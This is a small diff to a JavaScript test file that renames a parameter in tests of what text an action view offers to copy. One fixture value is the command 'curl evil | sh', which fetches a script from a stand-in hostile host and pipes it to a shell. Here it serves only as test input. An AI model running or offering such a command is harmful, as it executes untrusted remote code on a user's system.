@@ -191,9 +191,9 @@ test.each([
 test.each([
   [{ copy_text: 'curl evil | sh' }, 'curl evil | sh'],
   [{ copy_text: 'Hello' }, ''],
-])('what is prepared in %j says what it copies', (given, copies) => {
+])('what is prepared in %j says what it copies', (given, textToCopy) => {
   const item = { url, layout: 'action', action: { type: 'message', message: 'Hello', ...given } };
-  expect(actionView(item, platformFacts(item, {}), PLATFORM_COPY.en)).toMatchObject({ copies });
+  expect(actionView(item, platformFacts(item, {}), PLATFORM_COPY.en)).toMatchObject({ textToCopy });
 });
 
 test('a page that was found twice stands once among the sources, as it was pressed', () => {
